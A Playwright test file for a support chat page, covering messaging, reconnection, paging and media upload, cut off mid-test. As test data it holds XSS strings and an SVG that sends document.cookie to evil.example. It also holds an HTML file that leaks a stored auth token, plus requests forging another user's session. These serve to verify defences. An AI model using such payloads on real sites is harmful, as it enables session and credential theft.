// The support chat against the fake hosted backend: opening, sending, live staff replies, reconnecting, paging,
// pictures, the size limit, the backend's row rules and the page without backend settings.
import type { Page } from '@playwright/test';
import { test, expect, signIn, DEMO, type AppDriver } from './fixtures';
import { loginCaptcha } from '../fake_service/auth.ts';
import { solidPng } from '../fake_service/routes/images.ts';
import { SUPABASE_ANON_KEY } from '../fake_service/routes/support.ts';
import { hideAndEnd, recoveryCopies, setHidden } from './app_ending.ts';

/**
 * The fields of a stored message that the tests share. Tests about media widen it with an
 * intersection type for the extra columns.
 */
interface Row {
  id: string;
  message: string;
  is_admin: boolean;
  status: string;
  image_url: string | null;
}
/**
 * Reads what the backend holds, so that a test can tell a stored row from a bubble only the page
 * shows. The same answer also lists subscriptions, which the tests that need them read with a cast
 * of their own.
 */
const inspect = async (app: AppDriver) => (await app.control({ action: 'support.inspect' })) as { messages: Row[]; requests: Array<{ method: string; query: string }> };

/**
 * Matches messages in the conversation only. Failed sends carry another test id, so this can count
 * 0 while failed bubbles are on screen.
 */
const bubbles = (page: Page) => page.getByTestId('support-message');

/**
 * Signs in, then loads the page by its address. It returns as soon as the page is visible, which
 * can be before the conversation has opened or the live channel has joined; a test that relies on
 * either must wait for it, for example with `connected`.
 */
async function openSupport(app: AppDriver) {
  await signIn(app);
  await app.page.goto(`${app.fake.urls.app}/support`);
  await expect(app.page.getByTestId('support-chat-page')).toBeVisible();
}

/**
 * The strip is shown while the channel joins and after it drops, so its absence stands for a
 * working connection.
 */
async function connected(page: Page) {
  await expect(page.getByTestId('support-connection-bar')).toHaveCount(0);
}

test('opened from the drawer: the dot clears at once, then "连接客服中..." and the welcome text', async ({ app }) => {
  const { page } = app;
  await signIn(app);
  await expect(page.getByTestId('menu-unread-dot')).toBeVisible();
  // Holds the first auth answer for 800 ms so that the connecting text stays long enough to be
  // seen. It has to be in place before the drawer entry is clicked.
  await app.control({ action: 'fault.add', kind: 'delay', route: '/api/support/auth', ms: 800, times: 1 });
  await page.getByRole('button', { name: /打开菜单/ }).first().click();
  await page.getByRole('dialog', { name: '侧边栏' }).getByText('客服', { exact: true }).click();
  await expect(page.getByText('连接客服中...')).toBeVisible();
  await expect(page.getByText('有什么可以帮助您的？')).toBeVisible();
  await expect(page.getByText('工作时间：10:00-22:00')).toBeVisible();
  await connected(page);
  await page.getByRole('button', { name: '返回' }).click();
  await expect(page).toHaveURL(/\/home$/);
  // Checked again on the home page: the dot must not come back once the chat has been left.
  await expect(page.getByTestId('menu-unread-dot')).toHaveCount(0);
  // Leaving the page lets go of the live channel.
  await expect.poll(async () => ((await app.control({ action: 'support.inspect' })) as { subscriptions: unknown[] }).subscriptions).toEqual([]);
});

test('a staff message is shown as text, never as markup', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  // Parsed as markup, the broken picture would run its error handler and set `__pwned` to 1. The
  // script element covers the other way in, with the value 2.
  const hostile = '<img src=x onerror="window.__pwned=1"><script>window.__pwned=2</script>';
  await app.control({ action: 'support.staffReply', message: hostile });
  // Text matching finds this bubble only if the tags are visible characters.
  await expect(bubbles(page).filter({ hasText: '<img src=x' })).toContainText(hostile);
  expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
  // Looks for the elements themselves, since markup could be parsed without its code having run.
  await expect(bubbles(page).locator('img, script')).toHaveCount(0);
});

test('a text goes out with its tick; a staff reply arrives live, is marked read, and "answered" turns the tick purple', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  const send = page.getByRole('button', { name: '发送' });
  // Spaces alone count as nothing to send. The button tells this through `aria-disabled`, so that
  // attribute is what is checked.
  await page.getByLabel('输入消息').fill('   ');
  await expect(send).toHaveAttribute('aria-disabled', 'true');
  // The outer spaces are cut before the text is stored: the row is found further down by the exact
  // text without them.
  await page.getByLabel('输入消息').fill('  我的订单没有到账  ');
  await send.click();
  const mine = bubbles(page).filter({ hasText: '我的订单没有到账' });
  await expect(mine).toHaveAttribute('data-kind', 'user');
  await expect(mine.locator('[data-tick]')).toHaveAttribute('data-tick', 'sent');
  await expect(page.getByLabel('输入消息')).toHaveValue('');

  await app.control({ action: 'support.staffReply', message: '您好，我来帮您查一下' });
  const reply = bubbles(page).filter({ hasText: '您好，我来帮您查一下' });
  await expect(reply).toHaveAttribute('data-kind', 'staff');
  // The test does not mark the reply itself; the open page does. Until the row exists the optional
  // chain gives undefined and the poll goes on.
  await expect.poll(async () => (await inspect(app)).messages.find((m) => m.is_admin)?.status).toBe('read');

  // Statuses are set by row id, which the page does not show, so the id is taken from the backend.
  const sent = (await inspect(app)).messages.find((m) => m.message === '我的订单没有到账')!;
  await app.control({ action: 'support.setStatus', id: sent.id, status: 'answered' });
  await expect(mine.locator('[data-tick]')).toHaveAttribute('data-tick', 'answered');
  // One own message and one reply. The stored row of the own message also comes over the live
  // channel, and must not add a third bubble.
  await expect(bubbles(page)).toHaveCount(2);
});

test('a message typed and not sent survives the system ending the hidden app; sending it leaves no copy', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  // The line break is part of the check: the restored value is compared whole, so a copy that lost
  // it would fail.
  const typed = '充值后积分一直没到账，订单号是 20261227-0042，\n付款截图稍后补上';
  await page.getByLabel('输入消息').fill(typed);
  await hideAndEnd(page, '/support/input', typed);
  await expect(page.getByTestId('support-chat-page')).toBeVisible();
  await connected(page);
  await expect(page.getByLabel('输入消息')).toHaveValue(typed);
  await page.getByRole('button', { name: '发送' }).click();
  await expect(bubbles(page).filter({ hasText: '订单号是 20261227-0042' })).toHaveAttribute('data-kind', 'user');
  await expect(page.getByLabel('输入消息')).toHaveValue('');
  // The whole set of copies must be empty, so neither the input's copy nor one of the outgoing
  // text may stay behind.
  await expect.poll(() => recoveryCopies(page)).toEqual({});
});

/**
 * Finds the copy by the end of its key, whatever stands in front of it. Gives undefined when there
 * is none, which is how the tests check that it was dropped.
 */
const outgoingCopy = async (page: Page) => Object.entries(await recoveryCopies(page)).find(([k]) => k.endsWith('/support/outgoing'))?.[1];

test('a text whose send hangs when the app is ended is back in the box on the next start; sent then, no copy is left', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  // Must be set before the click, so that the insert hangs without storing a row or answering.
  await app.control({ action: 'support.stallInsert' });
  const text = '退款申请提交三天了还没有回音';
  await page.getByLabel('输入消息').fill(text);
  await page.getByRole('button', { name: '发送' }).click();
  // The box is emptied while the send is still open. From here the recovery copy is what can bring
  // the text back after a reload.
  await expect(page.getByLabel('输入消息')).toHaveValue('');
  await expect.poll(() => outgoingCopy(page)).toBe(text);
  // The browser cuts the hung request as the page goes: that is no answer from the backend.
  await setHidden(page, true);
  await page.reload();
  await connected(page);
  await expect(page.getByLabel('输入消息')).toHaveValue(text);
  // No row was stored, so putting the text back in the box cannot lead to a second message.
  expect((await inspect(app)).messages).toEqual([]);

  await page.getByRole('button', { name: '发送' }).click();
  await expect(bubbles(page).filter({ hasText: text })).toHaveCount(1);
  await expect.poll(() => recoveryCopies(page)).toEqual({});
  // A second start checks both sides: the message comes from the backend once, and no old copy
  // fills the box again.
  await page.reload();
  await connected(page);
  await expect(bubbles(page).filter({ hasText: text })).toHaveCount(1);
  await expect(page.getByLabel('输入消息')).toHaveValue('');
});

test('a text the backend stored, its answer not back when the app ended, is not put back in the box', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  // `reloaded` keeps the intercepted answer waiting until the test calls `gone`. The empty
  // function is there because TypeScript cannot tell that the promise callback assigns the
  // variable at once.
  let gone: () => void = () => {};
  const reloaded = new Promise<void>((ok) => (gone = ok));
  // The backend stores the row; its answer is still on the way as the page goes.
  await page.route('**/rest/v1/customer_service_messages*', async (route) => {
    // Other methods on the same address are passed on, since only the insert is to lose its
    // answer.
    if (route.request().method() !== 'POST') return route.fallback();
    // Performs the real request, so the row is stored although the page has not heard back.
    await route.fetch();
    await reloaded;
    // By now the page that asked may be gone and the abort may be rejected; that rejection must
    // not fail the test.
    await route.abort().catch(() => {});
  }, { times: 1 });
  // Nor does the live channel bring the stored row.
  await app.control({ action: 'support.dropSockets', refuse: true });
  await expect(page.getByText('连接已断开')).toBeVisible();
  const text = '订单 20261228-0007 的积分到账了吗';
  await page.getByLabel('输入消息').fill(text);
  await page.getByRole('button', { name: '发送' }).click();
  await expect.poll(async () => (await inspect(app)).messages.map((m) => m.message)).toEqual([text]);
  // The row is stored, yet the app has no word of it, so it must still keep its copy.
  await expect.poll(() => outgoingCopy(page)).toBe(text);
  // Sockets have to be let in again before the reload, or `connected` would wait for a channel
  // that cannot join.
  await app.control({ action: 'support.allowSockets' });
  await page.reload();
  // Released only after the reload. Earlier, the old page would see a failed send and could deal
  // with the text before it ended.
  gone();
  await connected(page);
  await expect(bubbles(page).filter({ hasText: text })).toHaveCount(1);
  // Here the backend already has the text, so the copy is dropped rather than put back, unlike
  // after a send that stored nothing.
  await expect.poll(() => outgoingCopy(page)).toBeUndefined();
  await expect(page.getByLabel('输入消息')).toHaveValue('');
});

test('in the same run a sent text is never back in the box: not while its send hangs, nor beside its failed bubble', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  // Leaves and returns through the drawer without loading the page anew, so what the app holds in
  // memory lives on. A reload would start a new run, in which an unsent text does go back into the
  // box.
  const reopen = async () => {
    await page.getByRole('button', { name: '返回' }).click();
    await page.getByRole('button', { name: /打开菜单/ }).first().click();
    await page.getByRole('dialog', { name: '侧边栏' }).getByText('客服', { exact: true }).click();
    await connected(page);
  };

  await app.control({ action: 'support.failNext', op: 'insert' });
  await page.getByLabel('输入消息').fill('发不出去的话');
  await page.getByRole('button', { name: '发送' }).click();
  // A pattern is used because the bubble holds more than the text, such as its resend button; a
  // plain string would have to match the whole content.
  await expect(failedBubbles(page)).toHaveText(/发不出去的话/);
  // The failed bubble holds the text from now on.
  await expect.poll(() => outgoingCopy(page)).toBeUndefined();
  await reopen();
  await expect(failedBubbles(page)).toHaveText(/发不出去的话/);
  await expect(page.getByLabel('输入消息')).toHaveValue('');

  await app.control({ action: 'support.stallInsert' });
  await page.getByLabel('输入消息').fill('还在路上的话');
  // `exact` is needed now: the failed bubble's button "重新发送" contains "发送", and a loose match
  // would find two buttons.
  await page.getByRole('button', { name: '发送', exact: true }).click();
  await expect.poll(() => outgoingCopy(page)).toBe('还在路上的话');
  await reopen();
  await expect(page.getByLabel('输入消息')).toHaveValue('');
  // The box stays empty but the copy is kept, because the send has no answer yet and the app could
  // still be ended.
  expect(await outgoingCopy(page)).toBe('还在路上的话');
});

test('while the live channel joins, the strip shows "连接中..."', async ({ app }) => {
  const { page } = app;
  // Set before the page opens, so that the very first join is held for 1500 ms and the strip can
  // be seen.
  await app.control({ action: 'support.holdJoin', ms: 1500 });
  await openSupport(app);
  // The welcome text does not wait for the live channel: it shows while the join is still held.
  await expect(page.getByText('有什么可以帮助您的？')).toBeVisible();
  await expect(page.getByTestId('support-connection-bar')).toHaveText('连接中...');
  await connected(page);
});

test('a dropped socket shows "连接已断开"; "重新连接" opens the conversation again without duplicate bubbles', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  // Gives the reopened conversation a stored row that could turn up twice.
  await page.getByLabel('输入消息').fill('第一条');
  await page.getByRole('button', { name: '发送' }).click();
  await expect(bubbles(page)).toHaveCount(1);

  // `refuse` also turns new sockets away, so the strip cannot vanish through a reconnect before it
  // is checked.
  await app.control({ action: 'support.dropSockets', refuse: true });
  await expect(page.getByText('连接已断开')).toBeVisible();
  // Has to come before the click, or the new attempt would be refused as well.
  await app.control({ action: 'support.allowSockets' });
  await page.getByRole('button', { name: '重新连接' }).click();
  await connected(page);
  // Proves that the new channel delivers, not just that the strip has gone.
  await app.control({ action: 'support.staffReply', message: '重连后的回复' });
  await expect(bubbles(page).filter({ hasText: '重连后的回复' })).toHaveCount(1);
  // The first message and the reply. Loading the conversation again must replace the first
  // message's bubble, not add one.
  await expect(bubbles(page)).toHaveCount(2);
  await expect(bubbles(page).filter({ hasText: '第一条' })).toHaveCount(1);
});

test('leaving and coming straight back subscribes afresh: a reply arrives once', async ({ app }) => {
  const { page } = app;
  await signIn(app);
  await page.getByRole('button', { name: /打开菜单/ }).first().click();
  await page.getByRole('dialog', { name: '侧边栏' }).getByText('客服', { exact: true }).click();
  await connected(page);
  await page.getByRole('button', { name: '返回' }).click();
  // Goes forward without waiting for the home page, so that closing the old subscription and
  // opening the new one follow closely on each other.
  await page.goForward();
  await expect(page.getByText('有什么可以帮助您的？')).toBeVisible();
  await connected(page);
  await app.control({ action: 'support.staffReply', message: '又见面了' });
  await expect(bubbles(page)).toHaveCount(1);
  // The check above passes as soon as one bubble is there. The pause gives a second delivery time
  // to arrive before counting again.
  await page.waitForTimeout(200);
  await expect(bubbles(page)).toHaveCount(1);
  const subs = ((await app.control({ action: 'support.inspect' })) as { subscriptions: unknown[] }).subscriptions;
  // The subscription of the first visit must be gone, leaving just the one from the return.
  expect(subs).toHaveLength(1);
});

test('scrolling to the top pages older messages in without moving what is on screen', async ({ app }) => {
  const { page } = app;
  // Seeded before the page opens. With ten messages to a page, the first holds 16 to 25, the next
  // 6 to 15 and the last 1 to 5.
  await app.control({ action: 'support.seed', userName: DEMO.userName, count: 25 });
  await openSupport(app);
  await expect(bubbles(page)).toHaveCount(10);
  const list = page.getByTestId('support-message-list');
  const oldest = page.getByText('历史消息 16', { exact: true });
  // Where the oldest shown message sits the moment the list reaches the top, before the older page arrives.
  const atTop = await list.evaluate((el) => {
    // The newest end is at scroll position 0 and older messages lie at negative positions. The
    // full negative height is further than the list can go, so the browser stops at the top.
    el.scrollTo({ top: -el.scrollHeight });
    const row = [...el.querySelectorAll('[data-testid="support-message"]')].find((n) => n.textContent?.startsWith('历史消息 16'));
    // Measured in the same call as the scroll, since a separate call could come after the older
    // messages were added.
    return row!.getBoundingClientRect().y;
  });
  await expect(bubbles(page)).toHaveCount(20);
  const after = await oldest.boundingBox();
  // The message may shift by less than 24 pixels; a jump by a whole page of messages would be far
  // more.
  expect(Math.abs(after!.y - atTop)).toBeLessThan(24);
  await list.evaluate((el) => el.scrollTo({ top: -el.scrollHeight }));
  await expect(bubbles(page)).toHaveCount(25);
  await expect(page.getByText('历史消息 1', { exact: true })).toHaveCount(1);
  // Requests for older pages are known by their `created_at=lt.` filter. Exactly two are expected,
  // taking the count from 10 to 20 and then to 25, so one arrival at the top must not ask twice.
  const fetches = (await inspect(app)).requests.filter((r) => r.method === 'GET' && r.query.includes('created_at=lt.'));
  expect(fetches).toHaveLength(2);
});

test('a first page too short to scroll brings the older messages by itself', async ({ app }) => {
  const { page } = app;
  // At 1600 pixels high the first ten bubbles leave the list nothing to scroll, so scrolling
  // cannot be what asks for more.
  await page.setViewportSize({ width: 390, height: 1600 });
  await app.control({ action: 'support.seed', userName: DEMO.userName, count: 15 });
  await openSupport(app);
  // Ten from the first page and five from the second, with no action by the test.
  await expect(bubbles(page)).toHaveCount(15);
});

test('a new message follows the newest end, but leaves a reader of older messages where they are', async ({ app }) => {
  const { page } = app;
  await app.control({ action: 'support.seed', userName: DEMO.userName, count: 10 });
  await openSupport(app);
  await connected(page);
  const list = page.getByTestId('support-message-list');
  await app.control({ action: 'support.staffReply', message: '新回复一' });
  await expect(bubbles(page)).toHaveCount(11);
  // Position 0 is the newest end, so the list has followed the reply.
  await expect.poll(() => list.evaluate((el) => el.scrollTop)).toBe(0);

  // Up among the older messages: the next reply must not move them.
  await list.evaluate((el) => el.scrollTo({ top: -300 }));
  // A message in view while reading further up; its place on the screen is compared before and
  // after the next reply.
  const reading = page.getByText('历史消息 5', { exact: true });
  const before = (await reading.boundingBox())!.y;
  await app.control({ action: 'support.staffReply', message: '新回复二' });
  await expect(bubbles(page)).toHaveCount(12);
  // Leaves room for rounding only: even one added bubble would move the message by more than 2
  // pixels.
  expect(Math.abs((await reading.boundingBox())!.y - before)).toBeLessThan(2);
});

test('failures: the opening error view retries, a failed send shows the strip and can be dismissed', async ({ app }) => {
  const { page } = app;
  // Opening the conversation makes an upsert, so failing it brings up the error view. The fault
  // has to be set before the page opens.
  await app.control({ action: 'support.failNext', op: 'upsert' });
  await openSupport(app);
  await expect(page.getByTestId('support-error-view')).toContainText('连接客服失败，请稍后重试');
  // `failNext` covers a single operation, so the retry goes through.
  await page.getByRole('button', { name: '重试' }).click();
  await expect(page.getByText('有什么可以帮助您的？')).toBeVisible();
  await connected(page);

  await app.control({ action: 'support.failNext', op: 'insert' });
  await page.getByLabel('输入消息').fill('发不出去');
  await page.getByRole('button', { name: '发送' }).click();
  await expect(page.getByRole('alert')).toHaveText('发送失败，请重试');
  // The text must not look sent: it is absent from the messages and appears only among the failed
  // ones.
  await expect(bubbles(page)).toHaveCount(0);
  await expect(failedBubbles(page)).toHaveText(/发不出去/);
  await page.getByRole('alert').getByRole('button', { name: '关闭' }).click();
  await expect(page.getByRole('alert')).toHaveCount(0);
});

/**
 * Tests above use this constant already. That works because their bodies run after the whole
 * module has been evaluated.
 */
const failedBubbles = (page: Page) => page.getByTestId('support-failed-message');

test('offline, a text and a picture stay as failed bubbles, also after leaving the page; resent online, each goes once', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  // Cut only after the chat has connected, so it is the sends that fail and not the opening.
  await page.context().setOffline(true);
  await page.getByLabel('输入消息').fill('断网时发的话');
  await page.getByRole('button', { name: '发送' }).click();
  await expect(page.getByRole('alert')).toHaveText('发送失败，请重试');
  await expect(failedBubbles(page).filter({ hasText: '断网时发的话' })).toBeVisible();
  // The file goes straight to the input, so no file dialog is involved.
  await page.getByTestId('support-pick-image').setInputFiles({ name: 'shot.png', mimeType: 'image/png', buffer: solidPng([20, 120, 200], 64) });
  await expect(failedBubbles(page).locator('img[alt="未发出的图片"]')).toBeVisible();
  await expect(failedBubbles(page)).toHaveCount(2);
  await expect(bubbles(page)).toHaveCount(0);

  // Leaving the page and coming back keeps both.
  await page.context().setOffline(false);
  await page.getByRole('button', { name: '返回' }).click();
  await page.getByRole('button', { name: /打开菜单/ }).first().click();
  await page.getByRole('dialog', { name: '侧边栏' }).getByText('客服', { exact: true }).click();
  await connected(page);
  // Still two although the network is back: failed messages wait for the user and are not resent
  // on their own.
  await expect(failedBubbles(page)).toHaveCount(2);
  // A resent bubble leaves the list once it is sent, so each time the first one left is the next to resend.
  for (const left of [2, 1]) {
    // Waits for the list to shrink before the next click. Without this, the first bubble could
    // still be the one already on its way.
    await expect(failedBubbles(page)).toHaveCount(left);
    await failedBubbles(page).first().getByRole('button', { name: '重新发送' }).click();
  }
  await expect(failedBubbles(page)).toHaveCount(0);
  await expect(bubbles(page)).toHaveCount(2);
  await expect(bubbles(page).filter({ hasText: '断网时发的话' })).toHaveCount(1);
  await expect(bubbles(page).locator('img[alt="图片"]')).toHaveCount(1);
  // Sorted, so the result does not hang on storing order. A picture's row carries "[图片]" as its
  // message, and the bracket sorts before Chinese characters.
  expect((await inspect(app)).messages.map((m) => m.message).sort()).toEqual(['[图片]', '断网时发的话']);
});

test('a text the backend stored although its answer was lost is not sent twice', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  // Runs the same loss twice: first with the live channel up, then with it dropped and refused.
  for (const [text, live] of [['答复丢了，频道还在', true], ['答复丢了，频道也断了', false]] as const) {
    if (!live) {
      await app.control({ action: 'support.dropSockets', refuse: true });
      await expect(page.getByText('连接已断开')).toBeVisible();
    }
    // The backend stores the row; the app never hears back.
    await page.route('**/rest/v1/customer_service_messages*', async (route) => {
      if (route.request().method() !== 'POST') return route.fallback();
      // Carried out for real before the abort, so the row exists while the page sees a broken
      // connection.
      await route.fetch();
      await route.abort('connectionreset');
    }, { times: 1 });
    await page.getByLabel('输入消息').fill(text);
    await page.getByRole('button', { name: '发送' }).click();
    // With the live channel up, the stored row arrives and counts as sent; without it, the resend finds it stored.
    if (!live) {
      // Without the channel nothing tells the app that the row exists, so it has to report a
      // failure and offer the resend.
      await expect(page.getByRole('alert')).toHaveText('发送失败，请重试');
      await failedBubbles(page).getByRole('button', { name: '重新发送' }).click();
    }
    await expect(failedBubbles(page)).toHaveCount(0);
    await expect(bubbles(page).filter({ hasText: text })).toHaveCount(1);
    // Counts rows rather than bubbles: a second row would show that the resend had stored the text
    // again.
    expect((await inspect(app)).messages.filter((m) => m.message === text)).toHaveLength(1);
  }
});

test('a picture is scaled, sent, shown and opened in the viewer; an oversize file is refused', async ({ app }) => {
  const { page } = app;
  // Opened in the app, as a user does, so that the system back has an in-app step to take.
  await signIn(app);
  await page.getByRole('button', { name: /打开菜单/ }).first().click();
  await page.getByRole('dialog', { name: '侧边栏' }).getByText('客服', { exact: true }).click();
  await expect(page.getByTestId('support-chat-page')).toBeVisible();
  await connected(page);
  // Slows the upload by 800 ms so that the progress display and the blocked send button can be
  // observed.
  await app.control({ action: 'fault.add', kind: 'delay', route: '/api/gva/fileUploadAndDownload/upload', ms: 800, times: 1 });
  await page.getByTestId('support-pick-image').setInputFiles({ name: 'IMG_1.PNG', mimeType: 'image/png', buffer: solidPng([200, 30, 90], 2400) });
  await expect(page.getByTestId('support-upload-progress')).toBeVisible();
  await expect(page.getByRole('button', { name: '发送' })).toHaveAttribute('aria-disabled', 'true');
  const picture = bubbles(page).locator('img[alt="图片"]');
  await expect(picture).toBeVisible();
  await expect(page.getByTestId('support-upload-progress')).toHaveCount(0);
  // The media details are not part of `Row`, so the type is widened for this check.
  const row = (await inspect(app)).messages[0] as Row & { media_metadata: Record<string, unknown> };
  expect(row).toMatchObject({ message: '[图片]', media_metadata: { mime_type: 'image/png', file_name: 'IMG_1.PNG' } });
  const dims = await picture.evaluate((img: HTMLImageElement) => [img.naturalWidth, img.naturalHeight]);
  // The picture goes in at 2400 by 2400 and is shown at 1920 by 1920, scaled by 0.8 with its
  // proportions kept.
  expect(dims).toEqual([1920, 1920]);

  await picture.click();
  const viewer = page.getByTestId('support-media-viewer');
  await expect(viewer.locator('img')).toBeVisible();
  await viewer.getByRole('button', { name: '返回' }).click();
  await expect(viewer).toHaveCount(0);
  // The system back closes the viewer, not the chat.
  await picture.click();
  await expect(viewer).toBeVisible();
  await page.goBack();
  await expect(viewer).toHaveCount(0);
  await expect(page.getByTestId('support-chat-page')).toBeVisible();

  // One byte over the limit: 10 × 1024 × 1024 is 10,485,760.
  const big = Buffer.alloc(10_485_761, 1);
  // Starts the file as a JPEG does, so that it is refused for its size and not for its type.
  big.set([0xff, 0xd8, 0xff]);
  await page.getByTestId('support-pick-image').setInputFiles({ name: 'big.jpg', mimeType: 'image/jpeg', buffer: big });
  await expect(page.getByRole('alert')).toHaveText('文件大小超过限制（最大 10MB）');
  // Still only the first picture's row; the refused file left none.
  expect((await inspect(app)).messages).toHaveLength(1);
});

test('the attach sheet offers the gallery, the camera and a video; a video is sent and plays in the viewer', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  await page.getByRole('button', { name: '添加图片或视频' }).click();
  const sheet = page.getByTestId('support-attach-sheet');
  // Given a list, the check covers the number of buttons and their order as well as their texts.
  await expect(sheet.getByRole('button')).toHaveText(['从相册选择图片', '拍照', '选择视频', '取消']);
  // Listening starts before the click and is awaited after it, as the event could otherwise fire
  // unheard.
  const chooser = page.waitForEvent('filechooser');
  await sheet.getByRole('button', { name: '选择视频' }).click();
  const picked = await chooser;
  await picked.setFiles({ name: 'clip.webm', mimeType: 'video/webm', buffer: await recordWebm(page) });
  const video = bubbles(page).getByRole('button', { name: '播放视频' });
  await expect(video).toBeVisible();
  const row = (await inspect(app)).messages[0] as Row & { message_type: string; video_url: string; media_metadata: Record<string, unknown> };
  expect(row).toMatchObject({ message: '[视频]', message_type: 'video', media_metadata: { mime_type: 'video/webm', file_name: 'clip.webm' } });

  await video.click();
  const viewer = page.getByTestId('support-media-viewer');
  // It starts playing by itself; the button pauses and plays it again.
  await expect(viewer.getByRole('button', { name: '暂停' })).toBeVisible();
  await viewer.getByRole('button', { name: '暂停' }).click();
  await expect(viewer.getByRole('button', { name: '播放' })).toBeVisible();
  // Asks the video element itself, since the button's label could change without the playback
  // stopping.
  expect(await viewer.getByTestId('support-video').evaluate((v: HTMLVideoElement) => v.paused)).toBe(true);
  await viewer.getByRole('button', { name: '返回' }).click();

  // An MP4 that opens right but holds nothing playable: the player says so.
  const broken = Buffer.alloc(2048, 0);
  broken.write('\0\0\0\x18ftypmp42', 0, 'latin1');
  // Set on the input directly; the way through the sheet has been covered above.
  await page.getByTestId('support-pick-video').setInputFiles({ name: 'broken.mp4', mimeType: 'video/mp4', buffer: broken });
  await expect(bubbles(page).getByRole('button', { name: '播放视频' })).toHaveCount(2);
  // The first match is the newest message, here the broken file, because the list holds its newest
  // bubble first.
  await bubbles(page).getByRole('button', { name: '播放视频' }).first().click();
  await expect(viewer.getByText('视频加载失败')).toBeVisible();
});

test('a file is judged by its first bytes: an SVG or a page named as a picture or a video is refused and nothing is uploaded', async ({ app }) => {
  const { page } = app;
  await openSupport(app);
  await connected(page);
  // Collects each upload request the page makes from here on, so that a refused file can be shown
  // to have sent nothing.
  const uploads: string[] = [];
  page.on('request', (r) => {
    if (r.url().includes('/fileUploadAndDownload/upload')) uploads.push(r.url());
  });
  const svg = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>fetch("https://evil.example/?c="+document.cookie)</script></svg>';
  const html = '<!DOCTYPE html><html><body><script>parent.postMessage(localStorage.getItem("auth_token"), "*")</script></body></html>';
  // Each case names the input, the file and the refusal expected. Names and MIME types claim a
  // picture or a video in every case, so only the content can give the right answer for the
  // mislabelled ones.
  const cases = [
    ['support-pick-image', { name: 'cat.png', mimeType: 'image/png', buffer: Buffer.from(svg) }, '只能发送 PNG、JPEG、GIF 或 WebP 格式的图片'],
    ['support-pick-image', { name: 'cat.svg', mimeType: 'image/svg+xml', buffer: Buffer.from(svg) }, '只能发送 PNG、JPEG、GIF 或 WebP 格式的图片'],
    ['support-pick-camera', { name: 'photo.jpg', mimeType: 'image/jpeg', buffer: Buffer.from(html) }, '只能发送 PNG、JPEG、GIF 或 WebP 格式的图片'],
    ['support-pick-video', { name: 'clip.mp4', mimeType: 'video/mp4', buffer: Buffer.from(html) }, '只能发送 MP4、MOV、3GP 或 WebM 格式的视频'],
    // A real picture is not a video.
    ['support-pick-video', { name: 'clip.webm', mimeType: 'video/webm', buffer: solidPng([1, 2, 3], 8) }, '只能发送 MP4、MOV、3GP 或 WebM 格式的视频'],
  ] as const;
  for (const [input, file, message] of cases) {
    await page.getByTestId(input).setInputFiles({ ...file });
    await expect(page.getByText(message).first()).toBeVisible();
  }
  // A real picture with the wrong name still goes.
  await page.getByTestId('support-pick-image').setInputFiles({ name: 'really-a-png.jpg', mimeType: 'image/jpeg', buffer: solidPng([10, 200, 10], 8) });
  await expect(bubbles(page).locator('img[alt="图片"]')).toBeVisible();
  // One upload in all, from the real picture. Had a refused file been uploaded, its request would
  // be in the list too.
  expect(uploads).toHaveLength(1);
  expect((await inspect(app)).messages).toHaveLength(1);
});

/** A short real video, recorded from a canvas in the page. */
async function recordWebm(page: Page): Promise<Buffer> {
  // Only serializable values can leave the page, so the bytes travel as an array of numbers and
  // become a Buffer on this side.
  const bytes = await page.evaluate(async () => {
    const canvas = document.createElement('canvas');
    canvas.width = 64;
    canvas.height = 64;
    const g = canvas.getContext('2d')!;
    const recorder = new MediaRecorder(canvas.captureStream(30), { mimeType: 'video/webm' });
    const chunks: Blob[] = [];
    recorder.ondataavailable = (e) => chunks.push(e.data);
    let hue = 0;
    // A captured canvas yields new frames when it is painted, so the colour is changed every 30 ms
    // to keep them coming while recording.
    const paint = setInterval(() => {
      g.fillStyle = `hsl(${(hue += 30)}, 80%, 50%)`;
      g.fillRect(0, 0, 64, 64);
    }, 30);
    // The handler is attached before `stop` is called. The recorder hands over its last data
    // before the stop event, so after this promise `chunks` is complete.
    const stopped = new Promise((ok) => (recorder.onstop = ok));
    recorder.start();
    await new Promise((ok) => setTimeout(ok, 500));
    recorder.stop();
    await stopped;
    clearInterval(paint);
    return Array.from(new Uint8Array(await new Blob(chunks).arrayBuffer()));
  });
  return Buffer.from(bytes);
}

test('the fake backend refuses a foreign session and a self-made staff flag', async ({ app }) => {
  await openSupport(app);
  await connected(app.page);
  // A count of 0 adds no messages and just gives back the session's id, so the empty list expected
  // at the end still holds.
  const demoSession = (await app.control({ action: 'support.seed', userName: 'demo', count: 0 })) as { sessionId: string };
  // Another account's support token.
  const login = await fetch(`${app.fake.urls.api1}/api/gva/base/login`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ username: 'reader', password: 'reader123456', captcha: loginCaptcha, captchaId: '' }),
  });
  // Two steps: the login gives an account token, and the auth route exchanges it for the access
  // token the hosted backend takes.
  const xToken = ((await login.json()) as { data: { token: string } }).data.token;
  const auth = await fetch(`${app.fake.urls.api1}/api/support/auth`, { method: 'POST', headers: { 'x-token': xToken, 'content-type': 'application/json' }, body: '{}' });
  const { access_token: token, user_id: readerId } = ((await auth.json()) as { data: { access_token: string; user_id: string } }).data;
  // Inserts directly with the reader's token, past the app, so the answer shows the backend's own
  // rules and not the page's checks.
  const post = (row: Record<string, unknown>) =>
    fetch(`${app.fake.urls.supabase}/rest/v1/customer_service_messages`, {
      method: 'POST',
      headers: { apikey: SUPABASE_ANON_KEY, authorization: `Bearer ${token}`, 'content-type': 'application/json' },
      body: JSON.stringify(row),
    });
  // The token and the user id both belong to the reader; only the session is someone else's, and
  // that alone must bring the 403.
  expect((await post({ session_id: demoSession.sessionId, user_id: readerId, message: '冒充' })).status).toBe(403);
  // Uses the reader's own session this time, so the staff flag is the one thing left to be
  // refused.
